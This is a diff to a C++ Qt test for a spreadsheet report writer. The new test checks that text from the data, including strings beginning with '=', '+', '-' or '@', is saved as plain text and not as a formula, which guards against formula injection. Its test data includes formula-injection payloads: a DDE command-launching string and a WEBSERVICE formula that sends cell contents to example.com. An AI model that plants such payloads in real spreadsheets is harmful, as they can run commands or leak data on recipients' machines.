@@ -3,7 +3,10 @@
 // workbook as the plain one SETCELLS per cell: the same image is written both
 // ways into copies of one template and every part of the two saved files
 // (sheet, styles, workbook with its print areas) must be the same bytes.
+#include "openpyxl_dump.h"
+
 #include "foundation/xlsx/package.h"
+#include "foundation/xlsx/reader.h"
 #include "foundation/xlsx/spreadsheet.h"
 #include "foundation/xlsx/workbook.h"
 #include "reports/common/sheetimage.h"
@@ -61,6 +64,8 @@ private slots:
     void outsideTheSheet();
     void runsAndJoinedTexts_data();
     void runsAndJoinedTexts();
+    void dataTextsStayTexts_data();
+    void dataTextsStayTexts();
 };
 
 void TstSheetImage::readBack()
@@ -504,6 +509,81 @@ void TstSheetImage::runsAndJoinedTexts()
             QVERIFY2(a.isBold(row, column) == b.isBold(row, column), where.constData());
         }
     }
+}
+
+// A text from the data goes into its cell as that text, whatever it begins
+// with, on every way into the image (a text, a value, joined parts) and both
+// ways into the workbook; the formula that the report makes itself stays a
+// formula. Read back with our reader and with openpyxl.
+void TstSheetImage::dataTextsStayTexts_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("cellByCell");
+    const char *const texts[] = {
+        "=1+1",
+        "=HYPERLINK(\"http://example.com/a\",\"เปิด\")",
+        "=WEBSERVICE(\"http://example.com/?d=\"&C5)",
+        "+1+1",
+        "-1+2",
+        "@SUM(C5:C6)",
+        "=cmd|' /C calc'!A0",
+    };
+    for (const char *t : texts) {
+        QTest::addRow("%s, typed setters", t) << QString::fromUtf8(t) << false;
+        QTest::addRow("%s, cell by cell", t) << QString::fromUtf8(t) << true;
+    }
+}
+
+void TstSheetImage::dataTextsStayTexts()
+{
+    QFETCH(QString, text);
+    QFETCH(bool, cellByCell);
+    // The text as a row set holds it (shared), as the caller's own (copied),
+    // as a value, as the last part and as the first part of a joined text.
+    const QString shared = text;
+    const QString joinedFirst = text + QStringLiteral(" (2101)");
+    SheetImage image;
+    image.set(5, 1, shared);
+    image.set(5, 2, QString(text.constData(), text.size()));
+    image.set(5, 3, Value(text));
+    image.setJoined(5, 4, {u"    - ", text});
+    image.setJoined(5, 5, {text, u" (2101)"});
+    image.setFormula(5, 6, QStringLiteral("=C6+D6"));
+    QVERIFY(!image.isFormula(5, 1) && image.isFormula(5, 6));
+    const QStringList want{text, text, text, QStringLiteral("    - ") + text, joinedFirst};
+
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString path = dir.filePath(QStringLiteral("texts.xlsx"));
+    {
+        SpreadsheetComponent sheet;
+        sheet.FILEOPEN(builtTemplate(QStringLiteral("BGReport7.xlsx")), path, QStringLiteral("Sheet1"));
+        if (cellByCell)
+            image.writeCellByCell(sheet);
+        else
+            image.writeTo(sheet);
+        QVERIFY(sheet.SETVISIBLE(false));
+    }
+    xlsx::Reader book(path);
+    QVERIFY2(book.isOpen(), qPrintable(book.errorString()));
+    for (int c = 1; c <= 5; ++c) {
+        QCOMPARE(book.type(5, c), xlsx::Reader::CellType::Text);
+        QCOMPARE(book.formula(5, c), QString());
+        QCOMPARE(book.value(5, c), Value(want[c - 1]));
+    }
+    QCOMPARE(book.type(5, 6), xlsx::Reader::CellType::Formula);
+    QCOMPARE(book.formula(5, 6), QStringLiteral("=C6+D6"));
+
+    OpenpyxlDump dump(path);
+    if (!dump.available())
+        QSKIP(qPrintable(dump.skipReason()));
+    QVERIFY2(dump.ok(), qPrintable(dump.error()));
+    for (int c = 1; c <= 5; ++c) {
+        const QJsonObject cell = dump.cell(QLatin1Char(char('A' + c - 1)) + QStringLiteral("5"));
+        QCOMPARE(cell.value(QStringLiteral("type")).toString(), QStringLiteral("s"));
+        QCOMPARE(cell.value(QStringLiteral("value")).toString(), want[c - 1]);
+    }
+    QCOMPARE(dump.cell(QStringLiteral("F5")).value(QStringLiteral("type")).toString(), QStringLiteral("f"));
 }
 
 QTEST_GUILESS_MAIN(TstSheetImage)
